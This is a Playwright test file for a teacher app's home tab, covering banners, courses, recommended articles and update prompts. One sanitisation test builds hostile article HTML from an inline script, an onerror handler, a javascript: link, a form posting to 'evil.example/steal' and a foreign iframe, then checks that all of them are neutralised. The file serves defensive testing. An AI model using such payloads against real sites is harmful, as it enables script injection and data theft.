/*
 * Checks the home tab from sign-in onwards: banners, courses of the chosen semester, recommended
 * articles, the update prompt and the guest view. Assertions combine what the page shows with the
 * requests the demo server recorded, read through sentRequests, count and bodyOf. Links that leave
 * the app are caught by a replaced window.open, whose calls collect in window.__opened. Faults,
 * clocks and request listeners must be set up before signIn, because signing in loads the tab and
 * sends its first requests. The ok and update helpers build the success envelopes that are planted
 * as answers.
 */
import { type APIRequestContext, type Page } from '@playwright/test';
import { expect, test, addFault, look, resetServer, sentRequests, signIn } from './support';

declare global {
  // Both fields live on the app's own window. __pwned is optional because it stays undefined
  // unless markup from an article manages to set it.
  interface Window {
    __opened: string[];
    __pwned?: string;
  }
}

test.beforeEach(async ({ page, request }) => {
  await resetServer(request);
  // The external browser: the web launcher opens a window; record instead.
  await page.addInitScript(() => {
    // Init scripts run on every page load before the page's own scripts, so the list exists in
    // time and starts empty again after a reload.
    window.__opened = [];
    window.open = (url?: string | URL) => {
      window.__opened.push(String(url));
      // The browser also returns null when it opens no window, so callers get a result they can
      // meet in practice.
      return null;
    };
  });
});

const home = (page: Page) => page.getByTestId('home-page');
const courseCards = (page: Page) => home(page).getByTestId('home-course-list').getByRole('button');
const recommendRows = (page: Page) => home(page).getByTestId('home-recommend-list').getByRole('button');
const opened = (page: Page) => page.evaluate(() => window.__opened);
const ok = (data: unknown) => JSON.stringify({ code: 0, message: 'success', data });
/**
 * With no recorded request this gives an empty object, so a test fails on the missing field and
 * not on a JSON parse error.
 */
const bodyOf = (raw: string | undefined) => JSON.parse(raw ?? '{}') as Record<string, unknown>;

async function count(request: APIRequestContext, path: string): Promise<number> {
  return (await sentRequests(request, path)).length;
}

/** The app goes to the background and comes back, as the platform reports it. */
async function backToForeground(page: Page) {
  await page.evaluate(() => {
    const set = (hidden: boolean) => {
      // The property is put on the document itself and hides the built-in getter. It must be
      // configurable, because the second call defines it again.
      Object.defineProperty(document, 'hidden', { configurable: true, get: () => hidden });
      // Overriding the property fires nothing, so the event is sent by hand, after the new value
      // is in place.
      document.dispatchEvent(new Event('visibilitychange'));
    };
    set(true);
    set(false);
  });
}

/**
 * The given fields are spread last and win over the defaults: update({ forceUpdate: true }) still
 * has haveUpdate true and version 2.0.0.
 */
const update = (fields: Record<string, unknown>) =>
  ok({
    appUpdateCode: 'u-2',
    newVersion: '2.0.0',
    updateTitle: '发现新版本 2.0.0',
    updateDescription: '新增课堂考勤统计',
    haveUpdate: true,
    forceUpdate: false,
    tipFrequency: 0,
    ...fields,
  });

test('home shows banners, the current semester’s courses and the recommendations', async ({
  page,
  request,
}) => {
  // The order the page issues its requests in (the server may receive concurrent ones in any order).
  const issued: string[] = [];
  // Attached before signing in so the first requests are seen. The prefix is cut off to leave the
  // same short paths the server helpers use.
  page.on('request', (r) => issued.push(new URL(r.url()).pathname.replace(/^\/run-teacher-client/, '')));
  await signIn(page);
  await expect(home(page).getByTestId('home-banner')).toBeVisible();
  await expect(courseCards(page)).toHaveCount(4);
  await expect(courseCards(page).first()).toContainText('周一3节、周三5节');
  await expect(courseCards(page).first()).toContainText('总人数：24');
  await expect(recommendRows(page)).toHaveCount(10);
  await expect(home(page).getByRole('heading', { name: '推荐' })).toBeVisible();
  await look(page, 'home-teacher');

  // The first recommendation page, the banners, then the semesters; the courses of the current one.
  const order = ['/announcement/recommend/pageList', '/announcement/banner/list', '/student/listSemester'];
  // Presence is checked first because indexOf gives -1 for a missing path, and positions such as
  // -1, 3, 5 would pass the order check below.
  expect(order.every((p) => issued.includes(p))).toBe(true);
  // Compares the positions with a sorted copy: 3, 5, 4 fails against 3, 4, 5. The comparator is
  // needed because the default sort compares as text and puts 10 before 9.
  expect(order.map((p) => issued.indexOf(p))).toEqual(
    [...order.map((p) => issued.indexOf(p))].sort((a, b) => a - b),
  );
  const [courses] = await sentRequests(request, '/student/courseNoPage');
  const semesterName = await home(page).locator('.tvr-semester-picker').innerText();
  expect(semesterName).toMatch(/学年第.学期/);
  expect(bodyOf(courses?.raw).semesterCode).toMatch(/^\d{9}$/);
});

test('a banner with a web link opens it outside the app; one without a link does nothing', async ({
  page,
  request,
}) => {
  await signIn(page);
  const banner = home(page).getByTestId('home-banner');
  await banner.getByRole('link', { name: '横幅 1' }).click();
  await expect.poll(() => opened(page)).toEqual(['https://www.example.com/sunshine-run']);
  const clicks = await sentRequests(request, '/announcement/click');
  // Banner clicks are reported with type 1; the article test below expects type 2 on the same
  // endpoint.
  expect(bodyOf(clicks[0]?.raw)).toMatchObject({ relationCode: 'ban001', type: 1 });
});

test('a course row opens its student list; the search opens the student search of the semester', async ({
  page,
  request,
}) => {
  await signIn(page);
  await courseCards(page).first().click();
  await expect(page.getByText('学生名单')).toBeVisible();
  // The raw text is matched, quotes included, because the code must travel as a string. Nineteen
  // digits exceed what a JavaScript number holds exactly, so a numeric code could change its last
  // digits.
  const [students] = await sentRequests(request, '/student/pageCourseStudent');
  // The first course of the semester, its 19-digit code sent exactly.
  expect(students?.raw).toMatch(/"courseCode":"18000000000000\d{3}01"/);
  await page.getByRole('button', { name: '返回' }).last().click();
  await expect(courseCards(page)).toHaveCount(4);

  await home(page).getByRole('button', { name: '搜索' }).click();
  await expect(page.getByPlaceholder('学生姓名/学号')).toBeVisible();
});

test('another semester shows its courses; scrolling to the end loads more articles until none is left', async ({
  page,
  request,
}) => {
  await signIn(page);
  await expect(courseCards(page)).toHaveCount(4);
  const current = await home(page).locator('.tvr-semester-picker').innerText();
  await home(page).locator('.tvr-semester-picker').click();
  const wheel = page.getByRole('listbox', { name: '学期' });
  // allInnerTexts does not wait, so a second option must be in the DOM before the texts are read.
  // Attached is enough, as the option need not be in view.
  await expect(wheel.getByRole('option').nth(1)).toBeAttached();
  const options = await wheel.getByRole('option').allInnerTexts();
  const other = options.find((o) => o !== current)!;
  await wheel.getByRole('option', { name: other }).click();
  await page.waitForTimeout(250);
  await page.getByRole('button', { name: '确定' }).click();
  await expect(home(page).locator('.tvr-semester-picker')).toHaveText(other);
  // One request came from the start and one from the change of semester.
  await expect.poll(() => count(request, '/student/courseNoPage')).toBe(2);

  const scroller = home(page).locator('ion-content.home-content');
  // scrollToBottom is a method of Ionic's content element, which the DOM types don't know, hence
  // the cast. A duration of 0 jumps without animation.
  const toEnd = () =>
    scroller.evaluate(async (el) =>
      (el as HTMLElement & { scrollToBottom(ms: number): Promise<void> }).scrollToBottom(0),
    );
  await toEnd();
  // Ten articles from the first page and four from the second. The short page is not taken as the
  // end; the next scroll asks for a third page, and that one ends the list.
  await expect(recommendRows(page)).toHaveCount(14);
  await toEnd();
  await expect(home(page).getByText('没有更多数据')).toBeVisible();
  const pages = (await sentRequests(request, '/announcement/recommend/pageList')).map(
    (r) => bodyOf(r.raw).pageNum,
  );
  // The exact list also shows that changing the semester did not load the recommendations again,
  // as page 1 would then appear twice.
  expect(pages).toEqual([1, 2, 3]);
  await look(page, 'home-no-more');
});

test('the recommendation detail shows the article; web links open outside only after "允许"', async ({
  page,
  request,
}) => {
  await signIn(page);
  await recommendRows(page).first().click();
  const detail = page.getByTestId('recommend-detail-page');
  await expect(detail.getByRole('heading', { name: '冬季长跑注意事项' })).toBeVisible();
  await expect(detail.getByText(/^\d{4}\.\d{2}\.\d{2} 09:30:00$/)).toBeVisible();
  // The article is rendered in a frame of its own, which locators on the page do not reach into.
  const article = page.frameLocator('[data-testid=recommend-content-frame]');
  await expect(article.getByText('循序渐进，控制运动强度；')).toBeVisible();
  await look(page, 'home-recommend-detail');
  expect(bodyOf((await sentRequests(request, '/announcement/click'))[0]?.raw)).toMatchObject({
    relationCode: 'rec001',
    type: 2,
  });

  await article.getByRole('link', { name: '教学资料库' }).click();
  await expect(page.getByText('该链接将使用浏览器打开，是否允许跳转？')).toBeVisible();
  await look(page, 'home-recommend-confirm');
  await page.getByRole('button', { name: '取消' }).click();
  // Declining must leave nothing recorded, so the single entry expected further down can come only
  // from the second click.
  expect(await opened(page)).toEqual([]);
  await article.getByRole('link', { name: '教学资料库' }).click();
  await page.getByRole('button', { name: '允许' }).click();
  await expect.poll(() => opened(page)).toEqual(['https://www.example.com/pe/articles']);
  // A mail link is cancelled without a question.
  await article.getByRole('link', { name: '发邮件' }).click();
  // A check for absence passes at once, so the question is given time to appear first.
  await page.waitForTimeout(200);
  await expect(page.getByText('该链接将使用浏览器打开，是否允许跳转？')).toHaveCount(0);
  await expect(article.getByText('循序渐进，控制运动强度；')).toBeVisible();
});

test('an article with hostile HTML runs nothing and cannot leave the page', async ({ page, request }) => {
  // The first paragraph only proves that the article was rendered. The others try an inline
  // script, an event handler, a script link, a form post and a nested frame. The three script
  // routes write to parent.__pwned, the app's window, so one read covers them all.
  const content = [
    '<p>正文</p>',
    '<script>parent.__pwned = "script"</script>',
    '<img src="/nothing.png" onerror="parent.__pwned = \'onerror\'">',
    '<a href="javascript:parent.__pwned=\'link\'">危险链接</a>',
    '<form action="https://evil.example/steal" method="post"><input name="q" value="x"><button>提交</button></form>',
    '<iframe src="https://evil.example/frame" title="内嵌"></iframe>',
  ].join('');
  await addFault(request, {
    path: '/announcement/recommend/detail',
    body: ok({
      announcementRecommendCode: 'rec001',
      recommendName: '危险文章',
      publishTime: 0,
      recommendContent: content,
    }),
  });
  await signIn(page);
  await recommendRows(page).first().click();
  const detail = page.getByTestId('recommend-detail-page');
  await expect(detail.getByRole('heading', { name: '危险文章' })).toBeVisible();
  const article = page.frameLocator('[data-testid=recommend-content-frame]');
  await expect(article.getByText('正文')).toBeVisible();
  // The link and the button have to survive in the rendered article, since a click waits for its
  // target. What is tested is that using them has no effect.
  await article.getByRole('link', { name: '危险链接' }).click();
  await article.getByRole('button', { name: '提交' }).click();
  await page.waitForTimeout(300);
  expect(await page.evaluate(() => window.__pwned)).toBeUndefined();
  await expect(article.locator('iframe')).toHaveCount(0);
  // The text is still there after the submit, so the frame was not navigated to another page.
  await expect(article.getByText('正文')).toBeVisible();
  await expect(page.getByRole('alertdialog')).toHaveCount(0);
  expect(await opened(page)).toEqual([]);
});

test('a declinable update prompt closes on "暂不更新"; a release announced once is not announced again', async ({
  page,
  request,
}) => {
  // The fault is planted twice because this test starts the app twice, once by signing in and once
  // by the reload.
  await addFault(request, { path: '/common/checkUpdate', body: update({ tipFrequency: 1 }), times: 2 });
  await signIn(page);
  const prompt = page.getByTestId('update-dialog');
  await expect(prompt.getByText('发现新版本 2.0.0')).toBeVisible();
  await expect(prompt.getByText('新增课堂考勤统计')).toBeVisible();
  await look(page, 'home-update-prompt');
  // On the web the button only reports that updating is not supported. The prompt stays open, so
  // it can still be declined in the next step.
  await prompt.getByRole('button', { name: '立即更新' }).click();
  await expect(page.getByText('当前平台不支持更新')).toBeVisible();
  await prompt.getByRole('button', { name: '暂不更新' }).click();
  await expect(prompt).toHaveCount(0);

  // A new start checks again (forced) and gets the same release: no second prompt.
  await page.reload();
  await expect(courseCards(page)).toHaveCount(4);
  // Waiting for the second check shows that the release was offered again. Without it, the missing
  // prompt could simply mean that no check had run.
  await expect.poll(() => count(request, '/common/checkUpdate')).toBe(2);
  await page.waitForTimeout(300);
  await expect(prompt).toHaveCount(0);
});

test('a forced update cannot be declined or dismissed', async ({ page, request }) => {
  await addFault(request, { path: '/common/checkUpdate', body: update({ forceUpdate: true }) });
  await signIn(page);
  const prompt = page.getByTestId('update-dialog');
  await expect(prompt.getByRole('button', { name: '立即更新' })).toBeVisible();
  // Checked after the update button is visible; before that, a missing decline button would prove
  // nothing.
  await expect(prompt.getByRole('button', { name: '暂不更新' })).toHaveCount(0);
  await look(page, 'home-update-forced');
  // Tries a click near the corner of the page and then Escape, the usual ways to close a dialog.
  await page.mouse.click(20, 20);
  await page.keyboard.press('Escape');
  await page.waitForTimeout(300);
  await expect(prompt).toBeVisible();
});

test('back in the foreground the update check runs again only after two hours', async ({ page, request }) => {
  const t0 = new Date('2026-12-21T09:00:00+08:00').getTime();
  // Only the reported time is frozen, while timers keep running. It is set before signing in so
  // that the first check is stamped with t0.
  await page.clock.setFixedTime(t0);
  await signIn(page);
  await expect.poll(() => count(request, '/common/checkUpdate')).toBe(1);
  // Two hours are 7,200,000 ms, so this is one millisecond short and must not cause a check.
  await page.clock.setFixedTime(t0 + 7_199_999);
  await backToForeground(page);
  await page.waitForTimeout(300);
  expect(await count(request, '/common/checkUpdate')).toBe(1);
  // Exactly two hours is enough. The early return must not restart the interval either, or only
  // one millisecond would have passed here.
  await page.clock.setFixedTime(t0 + 7_200_000);
  await backToForeground(page);
  await expect.poll(() => count(request, '/common/checkUpdate')).toBe(2);
});

test('a guest sees the invitation to sign in and asks only for the update', async ({ page, request }) => {
  await page.goto('/');
  await page.getByRole('button', { name: '同意并继续' }).click();
  await page.getByRole('button', { name: '游客登录' }).click();
  await expect(home(page).getByText('登录后才能体验体育课程功能哦~')).toBeVisible();
  await look(page, 'home-guest');
  // Waits for the one expected request before reading the log, so the list below is not read
  // before the tab has started loading.
  await expect.poll(() => count(request, '/common/checkUpdate')).toBe(1);
  const asked = (await sentRequests(request)).map((r) => r.path);
  for (const path of [
    '/announcement/banner/list',
    '/announcement/recommend/pageList',
    '/student/listSemester',
  ]) {
    expect(asked).not.toContain(path);
  }
  await home(page).getByRole('button', { name: '立即登录' }).click();
  await expect(page.getByTestId('login-page')).toBeVisible();
});

test('bad answers leave the tab usable: a malformed banner list says so once, no semesters means no courses', async ({
  page,
  request,
}) => {
  // All three answers carry the success code with data of the wrong shape: numbers as banners, a
  // string as semesters and null as the update.
  await addFault(request, { path: '/announcement/banner/list', body: ok({ bannerList: [1, 2] }) });
  await addFault(request, { path: '/student/listSemester', body: ok('none') });
  await addFault(request, { path: '/common/checkUpdate', body: ok(null) });
  await signIn(page);
  // The locator must match one element, so a second message from the other two bad answers would
  // fail here.
  await expect(page.getByText('无效的响应')).toBeVisible();
  await expect(home(page).getByText('暂无课程')).toBeVisible();
  await expect(home(page).getByRole('button', { name: '请选择' })).toBeVisible();
  await expect(recommendRows(page)).toHaveCount(10);
  await expect(home(page).getByTestId('home-banner')).toHaveCount(0);
  await look(page, 'home-bad-answers');
  // Without a semester the search has nothing to search in.
  await home(page).getByRole('button', { name: '搜索' }).click();
  await page.waitForTimeout(300);
  await expect(page.getByPlaceholder('学生姓名/学号')).toHaveCount(0);
  // Courses are asked for by semester, so without one no request may go out at all.
  expect(await count(request, '/student/courseNoPage')).toBe(0);
});

test('the courses show "加载中..." until the semesters and the courses have answered, never "暂无课程" meanwhile', async ({
  page,
  request,
}) => {
  // The course request needs a semester from the first answer, so the delays follow each other and
  // the loading text has to last about three seconds across both.
  await addFault(request, { path: '/student/listSemester', delayMs: 1_500 });
  await addFault(request, { path: '/student/courseNoPage', delayMs: 1_500 });
  await signIn(page);
  const loading = home(page).getByTestId('home-course-loading');
  await expect(loading).toHaveText('加载中...');
  // Looked at while the loading text is up, when an empty course list must not yet be reported as
  // having no courses.
  await expect(home(page).getByText('暂无课程')).toHaveCount(0);
  await expect(courseCards(page).first()).toBeVisible();
  await expect(loading).toHaveCount(0);
  await expect(home(page).getByText('暂无课程')).toHaveCount(0);
});
